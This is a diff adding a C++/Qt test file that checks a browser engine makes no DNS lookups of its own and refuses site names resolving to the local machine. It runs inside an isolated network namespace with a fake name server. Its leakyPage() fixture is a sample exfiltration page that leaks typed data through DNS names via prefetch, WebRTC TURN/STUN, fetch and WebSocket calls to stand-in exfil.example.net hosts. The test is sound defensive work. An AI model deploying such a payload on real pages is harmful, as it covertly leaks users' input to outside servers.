@@ -1,0 +1,202 @@
+// The engine looks up no name: every name goes to the gate, which looks up
+// only the sites' and refuses one that leads to this machine. The test runs
+// in a network of its own with only loopback, where names are looked up in
+// its own hosts file and then asked of its own name server.
+#include "tests/support/LoopbackServer.h"
+#include "tests/support/PaneFixture.h"
+#include "tests/support/TestMain.h"
+
+#include <QNetworkDatagram>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTemporaryDir>
+#include <QUdpSocket>
+#include <cerrno>
+#include <cstring>
+#include <net/if.h>
+#include <sched.h>
+#include <sys/ioctl.h>
+#include <sys/mount.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+using namespace lanque;
+using test::LoopbackServer;
+using test::PaneFixture;
+
+namespace {
+
+QString isolationProblem;
+QTemporaryDir *isolationFiles = nullptr;
+
+QString systemError(const char *what) {
+    return QStringLiteral("%1: %2").arg(QLatin1String(what),
+                                        QString::fromLocal8Bit(strerror(errno)));
+}
+
+// Before any thread starts: this process, and the engine it will start, in
+// a network namespace of their own, with resolv.conf and hosts of the test's.
+QString isolate() {
+    if (geteuid() != 0)
+        return QStringLiteral("a network of its own needs root");
+    if (unshare(CLONE_NEWNS | CLONE_NEWNET) != 0)
+        return systemError("unshare");
+    if (mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0)
+        return systemError("mount --make-rprivate /");
+    const int control = socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
+    ifreq loopback{};
+    std::strcpy(loopback.ifr_name, "lo");
+    const bool up = ioctl(control, SIOCGIFFLAGS, &loopback) == 0 &&
+                    (loopback.ifr_flags |= IFF_UP, ioctl(control, SIOCSIFFLAGS, &loopback) == 0);
+    close(control);
+    if (!up)
+        return systemError("bringing lo up");
+    isolationFiles = new QTemporaryDir;
+    const QList<std::pair<QString, QByteArray>> files{
+        {QStringLiteral("/etc/resolv.conf"),
+         "nameserver 127.0.0.1\noptions timeout:1 attempts:1\n"},
+        {QStringLiteral("/etc/hosts"), "127.0.0.1 localhost\n"
+                                       "127.0.0.1 named.lanque.test\n"
+                                       "127.0.0.11 local.lanque.test\n"}};
+    for (const auto &[target, content] : files) {
+        QFile file(isolationFiles->filePath(QFileInfo(target).fileName()));
+        if (!file.open(QIODevice::WriteOnly) || file.write(content) != content.size())
+            return QStringLiteral("cannot write ") + file.fileName();
+        file.close();
+        if (mount(QFile::encodeName(file.fileName()).constData(),
+                  QFile::encodeName(target).constData(), nullptr, MS_BIND, nullptr) != 0)
+            return systemError("mount --bind");
+    }
+    return {};
+}
+
+// The name server of the test's network: it answers nothing and notes each
+// name it is asked, over UDP or TCP.
+class NameServer final : public QObject {
+public:
+    NameServer() {
+        listening =
+            udp.bind(QHostAddress::LocalHost, 53) && tcp.listen(QHostAddress::LocalHost, 53);
+        connect(&udp, &QUdpSocket::readyRead, this, [this] {
+            while (udp.hasPendingDatagrams())
+                asked.append(nameIn(udp.receiveDatagram().data()));
+        });
+        connect(&tcp, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket *socket = tcp.nextPendingConnection()) {
+                asked.append(QByteArrayLiteral("(over tcp)"));
+                socket->setParent(this);
+            }
+        });
+    }
+    static QByteArray nameIn(const QByteArray &query) {
+        QByteArray name;
+        for (qsizetype at = 12; at < query.size() && query.at(at) != 0;) {
+            const int length = quint8(query.at(at));
+            name += (name.isEmpty() ? "" : ".") + query.mid(at + 1, length);
+            at += 1 + length;
+        }
+        return name;
+    }
+    bool listening = false;
+    QList<QByteArray> asked;
+    QUdpSocket udp;
+    QTcpServer tcp;
+};
+
+QByteArray leakyPage() {
+    // What a page on plain http could be given to carry what the user typed
+    // out in names, the way WebRTC, prefetching and requests look them up.
+    return "<link rel=dns-prefetch href='//prefetch.exfil.example.net'>"
+           "<link rel=preconnect href='http://preconnect.exfil.example.net'>"
+           "<img src='http://image.exfil.example.net/x.png'>"
+           "<script>"
+           "const typed = '6c616e717565';"
+           "try {"
+           " const peer = new RTCPeerConnection({iceServers: ["
+           "  {urls: 'turn:' + typed + '.exfil.example.net:3478?transport=tcp',"
+           "   username: 'u', credential: 'c'},"
+           "  {urls: 'stun:' + typed + '.stun.exfil.example.net:3478'}]});"
+           " peer.createDataChannel('x');"
+           " peer.createOffer().then((offer) => peer.setLocalDescription(offer));"
+           "} catch (e) {}"
+           "fetch('http://fetch.exfil.example.net/', {mode: 'no-cors'}).catch(() => {});"
+           "try { new WebSocket('ws://socket.exfil.example.net/'); } catch (e) {}"
+           "setTimeout(() => fetch('/report/names-done'), 3000);"
+           "</script>";
+}
+
+} // namespace
+
+class TestEngineNames : public QObject {
+    Q_OBJECT
+
+    NameServer names;
+    LoopbackServer outside{[](const QByteArray &) { return LoopbackServer::page("outside"); },
+                           QStringLiteral("127.0.0.11")};
+    LoopbackServer site{[this](const QByteArray &target) {
+        if (target == "/leaky")
+            return LoopbackServer::page(leakyPage());
+        if (target == "/names") // one name on this machine that no site names, one that is
+            return LoopbackServer::page(
+                "<img src='http://local.lanque.test:" + QByteArray::number(outside.port()) +
+                "/image.png'><img src='http://named.lanque.test:" +
+                QByteArray::number(site.port()) +
+                "/by-named.png'>"
+                "<script>fetch('http://local.lanque.test:" +
+                QByteArray::number(outside.port()) +
+                "/fetch', {mode: 'no-cors'}).catch(() => {})"
+                ".finally(() => fetch('/report/names-done'));</script>");
+        return LoopbackServer::page("<p>page</p>");
+    }};
+
+    static EngineOptions reach() {
+        EngineOptions options = test::loopbackSites();
+        options.sites.append(QStringLiteral("lanque.test"));
+        return options;
+    }
+
+private Q_SLOTS:
+    void initTestCase() {
+        if (geteuid() != 0)
+            QSKIP(qPrintable(isolationProblem));
+        QVERIFY2(isolationProblem.isEmpty(), qPrintable(isolationProblem));
+        QVERIFY2(names.listening, "the test's name server cannot listen on 127.0.0.1:53");
+    }
+
+    // Whatever a page names, the engine asks no name server; a name the gate
+    // looks up for a site, it does.
+    void theEngineLooksUpNoName() {
+        PaneFixture f(true, std::chrono::minutes(1), reach());
+        f.pane.Navigate(site.url(QStringLiteral("/leaky")));
+        QTRY_VERIFY_WITH_TIMEOUT(site.targets.contains("/report/names-done"), 20000);
+        QCOMPARE(names.asked, QList<QByteArray>{});
+        f.pane.Navigate(QStringLiteral("http://unlisted.lanque.test:%1/page").arg(site.port()));
+        QTRY_VERIFY_WITH_TIMEOUT(names.asked.contains("unlisted.lanque.test"), 20000);
+        for (const QByteArray &name : std::as_const(names.asked))
+            QVERIFY2(!name.contains("exfil"), name.constData());
+    }
+
+    // A site's name that leads to this machine at an address no site names is
+    // refused; one that leads to a named address is not.
+    void aSiteNameLeadingToThisMachineIsRefused() {
+        QTcpSocket control;
+        control.connectToHost(QHostAddress(QStringLiteral("127.0.0.11")), outside.port());
+        QVERIFY(control.waitForConnected(5000));
+        QTRY_COMPARE_WITH_TIMEOUT(outside.connections, 1, 5000);
+        PaneFixture f(true, std::chrono::minutes(1), reach());
+        f.pane.Navigate(site.url(QStringLiteral("/names")));
+        QTRY_VERIFY_WITH_TIMEOUT(site.targets.contains("/report/names-done"), 20000);
+        QTRY_VERIFY_WITH_TIMEOUT(site.targets.contains("/by-named.png"), 20000);
+        f.pane.Navigate(QStringLiteral("http://local.lanque.test:%1/page").arg(outside.port()));
+        QVERIFY(f.waitForCompletions(2));
+        QVERIFY(f.completions.last().ended != Ended::Loaded);
+        QCOMPARE(outside.connections, 1);
+    }
+};
+
+#include "test_engine_names.moc"
+
+int main(int argc, char *argv[]) {
+    isolationProblem = isolate();
+    return lanque::test::run<TestEngineNames>(argc, argv);
+}
